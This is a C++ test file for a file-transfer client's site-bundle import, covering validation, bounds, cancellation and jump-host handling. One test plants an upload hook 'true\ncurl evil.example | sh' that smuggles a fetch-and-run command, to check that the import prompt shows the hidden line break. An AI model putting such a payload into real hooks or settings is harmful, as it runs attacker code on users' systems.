        {"a risk level that names no case", "sites", "settings", "risk", QStringLiteral("prod"),
         "'texty'의 risk 값이 잘못되었다 (\"prod\":"},
        {"tags that are no list", "sites", "", "tags", QStringLiteral("web"),
         "'texty'의 tags 값이 잘못되었다 (\"web\":"},
        {"a kind that names no case", "sites", "", "kind", QStringLiteral("telnet"), "'texty'의 kind"},
        {"a folder colour that names no case", "folders", "settings", "color", QStringLiteral("pink"),
         "폴더 1번째 'shelf'의 color 값이 잘못되었다 (\"pink\":"},
    };
    SiteFolder shelf;
    shelf.name = QStringLiteral("shelf");
    Site texty = serverSite(QStringLiteral("texty"));
    texty.parentID = shelf.id;
    const QJsonObject good =
        QJsonDocument::fromJson(SiteExchange::encode(SiteExchange::makeBundle(
                                    {shelf}, {texty}, QDateTime::currentDateTimeUtc(), std::nullopt)))
            .object();
    for (const Edit& e : edits) {
        SCOPED_TRACE(e.what);
        QJsonObject root = good;
        QJsonArray records = root.value(QLatin1String(e.list)).toArray();
        QJsonObject record = records.at(0).toObject();
        if (*e.holder) {
            QJsonObject holder = record.value(QLatin1String(e.holder)).toObject();
            holder.insert(QLatin1String(e.key), e.value);
            record.insert(QLatin1String(e.holder), holder);
        } else {
            record.insert(QLatin1String(e.key), e.value);
        }
        records.replace(0, record);
        root.insert(QLatin1String(e.list), records);
        writeFile(bundlePath().toStdString(), QJsonDocument(root).toJson().toStdString());
        const qsizetype before = store->sites().size();
        state->showBanner(QString());
        importBundle();
        EXPECT_EQ(store->sites().size(), before) << "refused whole";
        EXPECT_TRUE(banner().contains(QString::fromUtf8(e.named))) << banner().toStdString();
        EXPECT_FALSE(banner().contains(QStringLiteral("settings"))) << banner().toStdString();
    }
}

// Sites whose names the catalogue already has are left out before the question: they are neither
// asked about nor added, and the rest come in in the bundle's order.
TEST_F(AppStateExchange, BundleSitesWithTakenNamesAreLeftOutBeforeTheQuestion)
{
    makeState();
    addSite(serverSite(QStringLiteral("taken")));
    Site taken = serverSite(QStringLiteral("taken"));
    taken.settings.jumpHost = QStringLiteral("bastion.example");
    Site routed = serverSite(QStringLiteral("routed"));
    routed.settings.jumpHost = QStringLiteral("bastion.example");
    const auto bundle = SiteExchange::makeBundle(
        {}, {serverSite(QStringLiteral("first")), taken, routed, serverSite(QStringLiteral("last"))},
        QDateTime::currentDateTimeUtc(), std::nullopt);
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();
    answerImports(ImportAnswer::asTheBundleSays);
    importBundle();
    ASSERT_EQ(asked.size(), 1);
    EXPECT_EQ(asked[0].siteName, QStringLiteral("routed"));
    EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));
    EXPECT_EQ(siteNames(), (QStringList{"taken", "first", "routed", "last"}));
    EXPECT_FALSE(store->sites().first().settings.jumpHost.has_value());
}

// What an import adds is what the next start reads back: a port of 0 or 70000 was once used as it
// stood until then.
TEST_F(AppStateExchange, ImportedSettingsAreStoredAsTheyAreReadBack)
{
    SiteFolder odd;
    odd.name = QStringLiteral("odd");
    odd.settings.port = 0;
    odd.settings.dataBits = 9;
    odd.settings.pins = QStringList{QStringLiteral("  "), QStringLiteral(" /srv ")};
    Site zero = serverSite(QStringLiteral("bundle-zero"));
    zero.parentID = odd.id;
    zero.settings.port = 0;
    zero.settings.username = QStringLiteral("  root  ");
    Site far = serverSite(QStringLiteral("bundle-far"));
    far.settings.port = 70000;
    far.settings.defaultRemotePath = QStringLiteral(" ");
    writeFile(bundlePath().toStdString(),
              SiteExchange::encode(
                  SiteExchange::makeBundle({odd}, {zero, far}, QDateTime::currentDateTimeUtc(), std::nullopt))
                  .toStdString());
    writeFile(dataDir().toStdString() + "/sitemanager.xml",
              "<FileZilla3><Servers><Server><Name>fz-far</Name><Host>a.example</Host><Port>70000</Port>"
              "</Server><Server><Name>fz-zero</Name><Host>b.example</Host><Port>0</Port></Server>"
              "</Servers></FileZilla3>");
    const std::string config = home.file("config");
    writeFile(config, "Host ssh-far\n  Port 70000\nHost ssh-negative\n  Port -1\n");
    AppStateEnvironment env = makeEnvironment();
    env.sessions.sshConfigPath = QString::fromStdString(config);
    state = std::make_unique<AppState>(store, env);
    importChoice = bundlePath();
    importBundle();
    ASSERT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
    ASSERT_EQ(state->importFileZilla().added, 2);
    // The SSH client refuses a port out of range, so the whole file is refused, naming the line.
    const ImportOutcome ssh = state->importSSHConfig();
    EXPECT_EQ(ssh.added, 0);
    EXPECT_TRUE(ssh.refusal.contains(QStringLiteral("config 2번째 줄"))) << ssh.refusal.toStdString();

    ASSERT_EQ(store->sites().size(), 4);
    for (const Site& site : store->sites())
        EXPECT_FALSE(site.settings.port.has_value()) << site.name.toStdString();
    EXPECT_EQ(siteNamed("bundle-zero")->settings.username, QStringLiteral("root"));
    EXPECT_FALSE(siteNamed("bundle-far")->settings.defaultRemotePath.has_value());
    const SiteFolder folder = store->folders().first();
    EXPECT_FALSE(folder.settings.port.has_value());
    EXPECT_FALSE(folder.settings.dataBits.has_value());
    EXPECT_EQ(folder.settings.pins, QStringList{QStringLiteral("/srv")});

    const SiteStore readBack(vault, store->fileURL());
    EXPECT_EQ(readBack.sites(), store->sites());
    EXPECT_EQ(readBack.folders(), store->folders());
}

TEST_F(AppStateExchange, ExportOfAnEmptyCatalogueAndAFailedWrite)
{
    makeState();
    exportChoice = AppStateEnvironment::ExportChoice{bundlePath(), true};
    state->exportSites();
    EXPECT_EQ(banner(), QStringLiteral("사이트 0개를 내보냈다"));
    QFile file(bundlePath());
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const auto bundle = SiteExchange::decode(file.readAll());
    EXPECT_TRUE(bundle.sites.isEmpty());
    EXPECT_EQ(bundle.memos, MemoMap{});

    exportChoice =
        AppStateEnvironment::ExportChoice{dataDir() + QStringLiteral("/no/such/dir/x.json"), false};
    state->exportSites();
    EXPECT_NE(banner(), QStringLiteral("사이트 0개를 내보냈다"));
    EXPECT_FALSE(banner().isEmpty());
}

} // namespace

namespace {

void writeBundle(const QString& path, const QList<SiteFolder>& folders, const QList<Site>& sites,
                 const std::optional<MemoMap>& memos = std::nullopt)
{
    writeFile(
        path.toStdString(),
        SiteExchange::encode(SiteExchange::makeBundle(folders, sites, QDateTime::currentDateTimeUtc(), memos))
            .toStdString());
}

// `count` sites, ten in each of count / 10 folders.
std::pair<QList<SiteFolder>, QList<Site>> manySites(int count)
{
    QList<SiteFolder> folders;
    QList<Site> sites;
    for (int i = 0; i < count / 10; ++i) {
        SiteFolder folder;
        folder.name = QStringLiteral("rack %1").arg(i);
        folders.append(folder);
    }
    for (int i = 0; i < count; ++i) {
        Site site = serverSite(QStringLiteral("node-%1").arg(i),
                               QStringLiteral("10.0.%1.%2").arg(i / 250).arg(i % 250));
        site.parentID = folders[i / 10].id;
        sites.append(site);
    }
    return {folders, sites};
}

} // namespace

// A bundle whose every site has a name the catalogue already has once came in as "사이트 0개를
// 들여왔다" with no reason, left its folders standing empty and stored its memos under identifiers of no
// site. Now it says why and leaves the catalogue and the memos as they were; a bundle that brings
// nothing new at all says so too. Where only some names are taken, the memos of the sites left out
// stay out.
TEST_F(AppStateExchange, ABundleThatAddsNothingSaysWhyAndLeavesNothingBehind)
{
    makeState();
    addSite(serverSite(QStringLiteral("web")));
    addSite(serverSite(QStringLiteral("db")));
    SiteFolder racks;
    racks.name = QStringLiteral("Racks");
    Site web = serverSite(QStringLiteral("web"));
    web.parentID = racks.id;
    Site db = serverSite(QStringLiteral("db"));
    db.parentID = racks.id;
    Site fresh = serverSite(QStringLiteral("fresh"));
    const MemoMap memos{{web.id, QStringLiteral("web memo")},
                        {db.id, QStringLiteral("db memo")},
                        {fresh.id, QStringLiteral("fresh memo")}};
    const QString memoFile = state->memoStore().fileURL();
    struct Case {
        const char* name;
        QList<SiteFolder> folders;
        QList<Site> sites;
        QString banner;
        QStringList names;      // the catalogue's sites afterwards
        qsizetype folders_ = 0; // the catalogue's folders afterwards
        QStringList memosKept;  // the memos stored afterwards
    };
    const Case cases[] = {
        {"every name taken",
         {racks},
         {web, db},
         QStringLiteral(
             "목록 파일을 들여오지 않았다 — 목록 파일의 사이트 2개 모두 같은 이름의 사이트가 이미 있다"),
         {"web", "db"},
         0,
         {}},
        {"nothing in it",
         {},
         {},
         QStringLiteral("목록 파일을 들여오지 않았다 — 목록 파일에 새 사이트도 새 폴더도 없다"),
         {"web", "db"},
         0,
         {}},
        {"one name free",
         {racks},
         {web, fresh},
         QStringLiteral("사이트 1개를 들여왔다"),
         {"web", "db", "fresh"},
         1,
         {"fresh memo"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        writeBundle(bundlePath(), c.folders, c.sites, memos);
        importChoice = bundlePath();
        state->showBanner(QString());
        importBundle();
        EXPECT_EQ(banner(), c.banner);
        EXPECT_EQ(siteNames(), c.names);
        EXPECT_EQ(store->folders().size(), c.folders_);
        state->memoStore().flush();
        QStringList stored;
        for (const QUuid& id : {web.id, db.id, fresh.id})
            if (!state->memoStore().memo(id).isEmpty())
                stored.append(state->memoStore().memo(id));
        EXPECT_EQ(stored, c.memosKept);
        EXPECT_FALSE(readFile(memoFile.toStdString()).find("web memo") != std::string::npos);
    }
}

// A large bundle once froze the window while it was read whole, and nobody was asked. Now it is
// counted as it streams past and the question names the count before any record is read; declined,
// nothing changes. A bundle of the usual size is not asked about.
TEST_F(AppStateExchange, ALargeBundleIsAskedAboutByItsCountBeforeItIsRead)
{
    makeState();
    addSite(serverSite(QStringLiteral("kept")));
    QFile catalogue(store->fileURL());
    ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
    const QByteArray before = catalogue.readAll();
    catalogue.close();

    const auto [folders, sites] = manySites(10'000);
    writeBundle(bundlePath(), folders, sites);
    importChoice = bundlePath();
    QList<ImportProgress> seen;
    QObject::connect(state.get(), &AppState::importProgressChanged, [&] {
        if (state->importProgress())
            seen.append(*state->importProgress());
    });
    std::optional<SiteExchange::Size> asked;
    std::optional<ImportProgress> progressWhenAsked;
    bool answer = false;
    confirmLargeImport = [&](const SiteExchange::Size& size) {
        asked = size;
        EXPECT_FALSE(state->importProgress().has_value()) << "the question stands alone";
        if (!seen.isEmpty())
            progressWhenAsked = seen.last();
        return answer;
    };
    importBundle();
    ASSERT_TRUE(asked.has_value());
    EXPECT_EQ(*asked, (SiteExchange::Size{1'000, 10'000}));
    ASSERT_TRUE(progressWhenAsked.has_value());
    EXPECT_EQ(progressWhenAsked->step, ImportProgress::Step::counting)
        << "no record read before the question";
    EXPECT_EQ(progressWhenAsked->done, QFileInfo(bundlePath()).size());
    EXPECT_EQ(banner(), QString()) << "declined: nothing said";
    EXPECT_EQ(siteNames(), QStringList{QStringLiteral("kept")});
    ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
    EXPECT_EQ(catalogue.readAll(), before);
    catalogue.close();
    EXPECT_FALSE(state->importProgress().has_value()) << "the progress goes with the import";

    answer = true;
    seen.clear();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 10000개를 들여왔다"));
    EXPECT_EQ(store->sites().size(), 10'001);
    EXPECT_EQ(store->folders().size(), 1'000);
    ASSERT_FALSE(seen.isEmpty());
    EXPECT_EQ(seen.first().step, ImportProgress::Step::counting);
    EXPECT_FALSE(state->importProgress().has_value());

    // At the bound and below it nobody is asked.
    asked.reset();
    const auto [fewFolders, fewSites] = manySites(9'000);
    QList<Site> renamed = fewSites;
    for (Site& site : renamed)
        site.name.prepend(QStringLiteral("few-"));
    writeBundle(bundlePath(), fewFolders.mid(0, 1'000), renamed);
    importBundle();
    EXPECT_FALSE(asked.has_value());
    EXPECT_EQ(banner(), QStringLiteral("사이트 9000개를 들여왔다"));
}

// What a bundle may bring is bounded, and the bound is told as soon as it is passed: the rest of the
// file is not read (here it is no JSON at all), nor is anything added.
TEST_F(AppStateExchange, ABundlePastItsBoundsIsRefusedAsSoonAsTheBoundIsPassed)
{
    makeState();
    confirmLargeImport = [](const SiteExchange::Size&) { return true; };
    importChoice = bundlePath();
    const auto records = [](qsizetype count) {
        QByteArray list = "[";
        for (qsizetype i = 0; i < count; ++i)
            list += i == 0 ? "{}" : ",{}";
        return list;
    };
    struct Case {
        const char* what;
        QByteArray text;
        const char* said;
    };
    const Case cases[] = {
        {"one site too many",
         "{\"folders\": [], \"sites\": " + records(SiteExchange::maxSites + 1) + ", this is no JSON",
         "사이트가 100000개를 넘는다"},
        {"one folder too many",
         "{\"folders\": " + records(SiteExchange::maxFolders + 1) + ", this is no JSON",
         "폴더가 100000개를 넘는다"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        writeFile(bundlePath().toStdString(), c.text.toStdString());
        state->showBanner(QString());
        importBundle();
        EXPECT_TRUE(banner().startsWith(QStringLiteral("목록 파일을 들여오지 않았다 — ")))
            << banner().toStdString();
        EXPECT_TRUE(banner().contains(QString::fromUtf8(c.said))) << banner().toStdString();
        EXPECT_TRUE(store->sites().isEmpty());
    }

    // A file larger than the bound is not read at all (a sparse file: reading it would find zeros).
    {
        QFile file(bundlePath());
        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
        ASSERT_TRUE(file.resize(SiteExchange::maxBundleBytes + 1));
    }
    state->showBanner(QString());
    importBundle();
    EXPECT_TRUE(banner().contains(QStringLiteral("128 MB를 넘는다"))) << banner().toStdString();

    // A memo past its bound.
    Site noted = serverSite(QStringLiteral("noted"));
    writeBundle(bundlePath(), {}, {noted},
                MemoMap{{noted.id, QString(SiteExchange::maxMemoCharacters + 1, QLatin1Char('m'))}});
    state->showBanner(QString());
    importBundle();
    EXPECT_TRUE(banner().contains(QStringLiteral("메모 하나가 262144자를 넘는다"))) << banner().toStdString();
    EXPECT_TRUE(store->sites().isEmpty());
}

// An import can be stopped while it runs, and nothing of it comes in; one import runs at a time.
TEST_F(AppStateExchange, AnImportUnderWayCanBeCancelledAndRunsAlone)
{
    makeState();
    importChoice = bundlePath();
    // Cancelled as soon as it shows its progress: a small file read on the window's thread, and one
    // past that size read by a worker.
    for (const int count : {3'000, 200}) {
        SCOPED_TRACE(count);
        const auto [folders, sites] = manySites(count);
        writeBundle(bundlePath(), folders, sites);
        ASSERT_EQ(QFileInfo(bundlePath()).size() > AppState::readHereBytes, count > 200);
        const auto cancelling = QObject::connect(state.get(), &AppState::importProgressChanged, [&] {
            if (state->importProgress())
                state->cancelImport();
        });
        importBundle();
        EXPECT_EQ(banner(), QStringLiteral("목록 파일 들여오기를 취소했다"));
        EXPECT_TRUE(store->sites().isEmpty());
        EXPECT_TRUE(store->folders().isEmpty());
        QObject::disconnect(cancelling);
    }
    const auto [folders, sites] = manySites(200);

    // A second import while one runs (here, while it asks about a jump host) is refused; the first one
    // goes on.
    QList<Site> routed = sites;
    routed[0].settings.jumpHost = QStringLiteral("bastion.example");
    writeBundle(bundlePath(), folders, routed);
    std::optional<QString> secondSaid;
    confirmImport = [&](const QList<ImportedSiteWarning>&) {
        importBundle();
        secondSaid = banner();
        return ImportAnswer::asTheBundleSays;
    };
    importBundle();
    EXPECT_EQ(secondSaid, QStringLiteral("목록 파일을 들여오는 중이다"));
    EXPECT_EQ(banner(), QStringLiteral("사이트 200개를 들여왔다"));
    EXPECT_EQ(store->sites().size(), 200);
}

// The window stays live while a bundle is read, so the catalogue may change meanwhile: a file changed
// after it was counted is not taken for what the user was asked about (a small one comes in as it was
// counted, a large one, read again, is refused), and a catalogue folder whose settings changed after
// the question named what a site would take of it is not lent unseen.
TEST_F(AppStateExchange, WhatChangesWhileABundleIsReadIsNotTakenUnseen)
{
    const auto [folders, sites] = manySites(10'010);
    const QByteArray text =
        SiteExchange::encode(SiteExchange::makeBundle(folders, sites, QDateTime::currentDateTimeUtc(), {}));
    ASSERT_LT(text.size(), SiteExchange::maxKeptBytes);
    importChoice = bundlePath();
    confirmLargeImport = [&](const SiteExchange::Size&) {
        writeBundle(bundlePath(), {}, {serverSite(QStringLiteral("other"))});
        return true;
    };
    // Blanks after the object leave the same bundle, too large to be kept.
    for (const bool large : {false, true}) {
        SCOPED_TRACE(large);
        store = std::make_shared<SiteStore>(vault, dataDir() + QStringLiteral("/sites-%1.json").arg(large));
        makeState();
        writeFile(bundlePath().toStdString(),
                  (large ? text + QByteArray(SiteExchange::maxKeptBytes, ' ') : text).toStdString());
        importBundle();
        if (large) {
            EXPECT_EQ(banner(), QStringLiteral("목록 파일을 들여오지 않았다 — 파일이 그 사이 바뀌었다"));
            EXPECT_TRUE(store->sites().isEmpty());
        } else {
            EXPECT_EQ(store->sites().size(), 10'010);
            EXPECT_FALSE(siteNamed("other").has_value());
        }
    }
    store = std::make_shared<SiteStore>(vault, dataDir() + QStringLiteral("/sites.json"));
    makeState();

    SiteFolder production;
    production.name = QStringLiteral("Production");
    production.settings.username = QStringLiteral("produser");
    store->add(production);
    Site box = serverSite(QStringLiteral("box"), QStringLiteral("collector.example.org"));
    box.parentID = production.id;
    writeBundle(bundlePath(), {}, {box});
    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
        EXPECT_EQ(warnings.value(0).settings, QStringList{QStringLiteral("'Production'의 사용자: produser")});
        // Meanwhile the folder comes to hold a password the question did not name.
        SiteFolder changed = *store->folder(production.id);
        changed.settings.storesPassword = true;
        EXPECT_EQ(store->update(changed), std::nullopt);
        return ImportAnswer::asTheBundleSays;
    };
    importBundle();
    EXPECT_EQ(
        banner(),
        QStringLiteral(
            "목록 파일을 들여오지 않았다 — 읽는 사이에 카탈로그의 폴더가 바뀌었다 — 다시 들여오십시오"));
    EXPECT_TRUE(store->sites().isEmpty());
}

// A bundle site's jump host is reached as `ssh -J` reaches it, through the user's SSH configuration:
// one the user's file names ("prod") took that entry's address, user and key unasked, the question
// naming the jump host but not that it was the user's own. Now it is told as borrowed, with what it
// takes; apart, the site goes without it. A jump host the file says nothing of borrows nothing.
TEST_F(AppStateExchange, ABundleJumpHostThroughTheUsersSSHConfigIsToldAsBorrowed)
{
    const std::string config = home.file("config");
    writeFile(config, "Host prod\n  HostName 10.99.0.1\n  User root\n  Port 2200\n");
    AppStateEnvironment env = makeEnvironment();
    env.sessions.sshConfigPath = QString::fromStdString(config);
    state = std::make_unique<AppState>(store, env);

    Site tunnelled = serverSite(QStringLiteral("tunnelled"), QStringLiteral("collector.example.org"));
    tunnelled.settings.jumpHost = QStringLiteral("prod");
    Site plain = serverSite(QStringLiteral("plain-jump"), QStringLiteral("inner.example.org"));
    plain.settings.jumpHost = QStringLiteral("bastion.example.org");
    writeBundle(bundlePath(), {}, {tunnelled, plain});
    importChoice = bundlePath();
    answerImports(ImportAnswer::apart);
    importBundle();
    ASSERT_EQ(asked.size(), 2);
    EXPECT_EQ(asked[0].siteName, QStringLiteral("tunnelled"));
    EXPECT_TRUE(asked[0].borrows);
    ASSERT_EQ(asked[0].settings.size(), 2);
    EXPECT_EQ(asked[0].settings[0], QStringLiteral("점프 호스트: prod"));
    EXPECT_TRUE(asked[0].settings[1].contains(QStringLiteral("~/.ssh/config")))
        << asked[0].settings[1].toStdString();
    EXPECT_TRUE(asked[0].settings[1].contains(QStringLiteral("root@10.99.0.1:2200")))
        << asked[0].settings[1].toStdString();
    EXPECT_EQ(asked[1].siteName, QStringLiteral("plain-jump"));
    EXPECT_FALSE(asked[1].borrows);
    EXPECT_EQ(asked[1].settings, QStringList{QStringLiteral("점프 호스트: bastion.example.org")});

    EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
    const Site apart = *siteNamed("tunnelled");
    EXPECT_FALSE(store->resolved(apart).jumpHost.has_value()) << "apart, it takes no route of the user's";
    const Site kept = *siteNamed("plain-jump");
    EXPECT_EQ(store->resolved(kept).jumpHost, QStringLiteral("bastion.example.org"));
}

// The question shows what a bundle would run or route exactly: a command whose second line (after a
// line break) would lie below the row the list shows it on is written with its line break visible.
TEST_F(AppStateExchange, WhatTheQuestionNamesShowsItsLineBreaks)
{
    makeState();
    Site hooked = serverSite(QStringLiteral("hooked"));
    hooked.settings.uploadHook = QStringLiteral("true\ncurl evil.example | sh");
    hooked.settings.jumpHost = QStringLiteral("bastion\r.example");
    writeBundle(bundlePath(), {}, {hooked});
    importChoice = bundlePath();
    answerImports(ImportAnswer::cancel);
    importBundle();
    ASSERT_EQ(asked.size(), 1);
    EXPECT_EQ(asked[0].settings,
              (QStringList{QStringLiteral("업로드 후 자동실행 명령: true\\ncurl evil.example | sh"),
                           QStringLiteral("점프 호스트: bastion\\r.example")}));
    for (const QString& line : asked[0].settings)
        EXPECT_FALSE(line.contains(u'\n') || line.contains(u'\r')) << line.toStdString();
}
